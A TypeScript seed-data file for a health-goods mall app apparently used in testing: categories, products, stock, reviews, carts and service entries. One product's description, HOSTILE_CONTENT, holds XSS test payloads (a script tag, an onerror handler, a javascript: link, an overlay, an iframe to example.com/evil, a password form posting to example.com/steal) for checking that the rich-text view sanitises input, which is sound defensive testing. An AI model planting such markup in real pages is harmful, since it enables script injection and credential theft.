// More of the mall: a third level of categories with tiles, goods priced to the fen with scarce and empty
// stock, one product whose description carries hostile HTML, goods taken off the shelf (their cart lines
// expire), reviews with pictures, and a cart for a second user.
import type { Rec } from './db.ts';
import { daysFrom, img } from './seed-content.ts';
import { cartRecord } from './seed-user.ts';

/** The product whose description tries every trick a rich-text view must refuse. */
export const HOSTILE_PROD_ID = 3025;
/** Off the shelf: no list shows them, and the cart lines that hold them have expired. */
export const EXPIRED_PROD_IDS = [3063, 3064];
/** A product with no SKU and no parameters: goods details shows neither row. */
export const BARE_PROD_ID = 3062;

const third = (categoryId: number, categoryName: string, parentId: number): Rec => ({
  categoryId,
  categoryName,
  parentId,
  pic: img('prodcat', categoryId),
});

export function seedMoreProdCategories(): Rec[] {
  return [
    third(25111, '贴膏', 2511),
    third(25112, '胶囊丸剂', 2511),
    third(25121, '止痛药', 2512),
    third(25122, '外用凝胶', 2512),
    third(25211, '腰托', 2521),
    third(25221, '运动护膝', 2522),
    third(25222, '关节支具', 2522),
    third(25311, '理疗仪器', 2531),
    third(25321, '拐杖', 2532),
    third(25411, '钙剂', 2541),
    third(25421, '维生素', 2542),
    // a second level without a third: its title shows without tiles
    { categoryId: 2533, categoryName: '家用检测', parentId: 253, pic: img('prodcat', 2533) },
    // a first level without any children: an empty right column
    { categoryId: 255, categoryName: '新品上架', parentId: 25, pic: img('prodcat', 255) },
  ];
}

// name, third-level category, price in fen, medicType, drugType, stock of the first SKU
const MORE: [string, number, number, number, number, number][] = [
  ['麝香壮骨膏 8贴', 25111, 2390, 1, 0, 100],
  ['跌打活血膏 12贴', 25111, 3150, 1, 0, 80],
  ['通络祛痛膏 6贴', 25111, 4280, 1, 0, 3],
  ['追风透骨丸 36g', 25112, 2699, 2, 0, 120],
  ['仙灵骨葆胶囊 40粒', 25112, 5860, 2, 0, 60],
  ['独一味胶囊 36粒', 25112, 3320, 1, 0, 45],
  ['洛索洛芬钠片 20片', 25121, 1880, 1, 1, 200],
  ['对乙酰氨基酚片 24片', 25121, 990, 1, 1, 150],
  ['美洛昔康片 7片', 25121, 2750, 1, 1, 0],
  ['氟比洛芬凝胶贴膏', 25122, 4599, 1, 1, 90],
  ['依托芬那酯凝胶 40g', 25122, 3899, 1, 1, 70],
  ['酮洛芬凝胶 30g', 25122, 2980, 1, 1, 5],
  ['医用腰托 可调节', 25211, 15900, 3, 0, 40],
  ['磁疗护腰 加宽款', 25211, 19800, 3, 0, 25],
  ['孕产护腰带', 25211, 8850, 3, 0, 60],
  ['专业篮球护膝', 25221, 6990, 3, 0, 100],
  ['登山护膝 加压款', 25221, 8990, 3, 0, 80],
  ['跑步髌骨带 一对', 25221, 4590, 3, 0, 2],
  ['膝关节卡盘支具', 25222, 32900, 3, 0, 15],
  ['踝关节护具', 25222, 12900, 3, 0, 30],
  ['腕关节固定支具', 25222, 9900, 3, 0, 35],
  ['低频脉冲理疗仪', 25311, 29900, 4, 0, 20],
  ['艾灸热敷仪', 25311, 25800, 4, 0, 18],
  ['颈椎按摩仪', 25311, 45900, 4, 0, 12],
  ['碳纤维手杖', 25321, 16800, 4, 0, 22],
  ['带座椅拐杖', 25321, 22900, 4, 0, 16],
  ['防滑拐杖头 2只', 25321, 1500, 4, 0, 300],
  ['钙镁锌片 90片', 25411, 7900, 5, 0, 100],
  ['柠檬酸钙片 60片', 25411, 6480, 5, 0, 100],
  ['乳钙颗粒 30袋', 25411, 9600, 5, 0, 100],
  ['维生素K2软胶囊', 25421, 12800, 5, 0, 50],
  ['维生素B族片 100片', 25421, 3990, 5, 0, 100],
  ['鱼油软胶囊 100粒', 25421, 11900, 5, 0, 100],
  ['电子血压计 上臂式', 2533, 19900, 4, 0, 40],
  ['骨密度自测卡', 2533, 2500, 4, 0, 100],
  ['家用体脂秤', 2533, 8900, 4, 0, 60],
  ['护具清洗喷雾', 2533, 1990, 4, 0, 100],
  ['热敷贴 10片', 25111, 1290, 1, 0, 100],
  ['老款护膝 清仓', 25221, 2990, 3, 0, 10],
  ['旧版理疗贴', 25111, 1990, 1, 0, 10],
];

const yuanOf = (fen: number) => fen / 100;

const HOSTILE_CONTENT =
  '<p>产品说明：本品用于缓解肌肉、关节疼痛。</p>' +
  '<script>window.__hacked = true</script>' +
  '<img src="x" onerror="window.__hacked = true">' +
  '<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">请勿遮挡</p>' +
  '<p><a href="javascript:window.__hacked=true">点击领取优惠</a></p>' +
  '<iframe src="https://example.com/evil"></iframe>' +
  '<form action="https://example.com/steal"><input name="pwd"></form>' +
  '<p>孕妇及皮肤破损处禁用。</p>';

export function seedMoreGoods(now: Date): Rec[] {
  return MORE.map(([prodName, categoryId, fen, medicType, drugType, stock], i) => {
    const prodId = 3025 + i;
    const shopId = categoryId < 25200 && categoryId !== 2533 ? 1 : 2;
    const price = yuanOf(fen);
    const twoPack = yuanOf(Math.round(fen * 1.9));
    const bare = prodId === BARE_PROD_ID;
    return {
      prodId,
      shopId,
      shopName: shopId === 1 ? 'Kalvora自营药房' : '康复优选旗舰店',
      prodName,
      brief: `${prodName}，正品保障`,
      pic: img('goods', prodId),
      imgs: bare ? '' : [1, 2, 3, 4].map((n) => img('goods', `${prodId}-${n}`)).join(','),
      price,
      oriPrice: yuanOf(Math.round(fen * 1.3)),
      soldNum: i === 5 ? undefined : 20 + ((i * 211) % 1500),
      categoryId,
      medicType,
      fitPeople: 1 + (i % 3),
      drugType,
      status: EXPIRED_PROD_IDS.includes(prodId) ? 0 : 1,
      totalStocks: stock,
      content:
        prodId === HOSTILE_PROD_ID
          ? HOSTILE_CONTENT
          : `<p>${prodName}</p><p>请按说明书或在医生指导下使用。</p>`,
      attribute: bare
        ? []
        : [
            { attrName: '品牌', attrValue: i % 2 ? '康骨' : 'Kalvora' },
            { attrName: '产地', attrValue: '云南昆明' },
            { attrName: '有效期', attrValue: '24个月' },
          ],
      transport: { transName: shopId === 1 ? '全国包邮' : '满99包邮' },
      createTime: daysFrom(now, -5 - i),
      skuList: bare
        ? []
        : [
            { skuName: '标准装', price, stocks: stock },
            { skuName: '两件装', price: twoPack, stocks: stock === 3 ? 0 : Math.max(0, stock - 1) },
          ].map((s, k) => ({
            skuId: prodId * 10 + k + 1,
            prodId,
            skuName: s.skuName,
            price: s.price,
            oriPrice: yuanOf(Math.round(s.price * 130)),
            stocks: s.stocks,
            pic: img('goods', `${prodId}-s${k + 1}`),
            properties: `规格:${s.skuName}`,
          })),
    };
  });
}

export function seedMoreProdComments(now: Date): Rec[] {
  const who = [
    { nickname: '', username: '', phone: '13912345678', avatar: '' },
    { nickname: '骨科常客', username: 'kv5678', phone: '13700005678', avatar: '' },
    { nickname: '', username: 'walker88', phone: '13600008888', avatar: '' },
  ];
  const pics = (n: number, k: number) =>
    Array.from({ length: k }, (_, j) => img('comm', `${n}-${j + 1}`)).join(',');
  return [3025, 3026, 3027, 3040].flatMap((prodId, p) =>
    who.map((w, i) => ({
      prodCommId: 9900 + p * 10 + i,
      userId: 2000 + i,
      prodId,
      orderItemId: 0,
      ...w,
      score: 5 - i,
      content: ['包装严实，用着不错', '第二次回购了，效果明显', '发货快，客服态度好'][i],
      pics: i === 0 ? pics(prodId, 3) : i === 1 ? pics(prodId, 1) : '',
      recTime: daysFrom(now, -p - i, 15),
    })),
  );
}

export function seedMoreCart(now: Date, goods: Rec[]): Rec[] {
  const byId = (id: number) => goods.find((g) => g.prodId === id)!;
  // the seeded users 13800000001 and 13800000003
  const full = 1001;
  const other = 1003;
  return [
    cartRecord(9805, full, byId(3063), byId(3063).skuList[0], 1, daysFrom(now, -20)),
    cartRecord(9806, other, byId(3031), byId(3031).skuList[0], 3, daysFrom(now, -1)),
  ];
}

/** More entries of the mall tab's grid (position 26): seven make a row of four and a row of three. */
export function seedMoreAppServs(): Rec[] {
  const entry = (id: number, name: string, maPath: string): Rec => ({
    id,
    type: 0,
    position: 26,
    name,
    description: '',
    imageUrl: img('serv', id),
    maPath,
    param: '',
    outLink: maPath.startsWith('http'),
  });
  return [
    entry(15, '全部分类', '/pagesD/goods/category'),
    entry(16, '热销好物', '/pagesD/goods/index'),
    entry(17, '健康讲堂', 'https://example.com/kalvora/mall-class'),
  ];
}
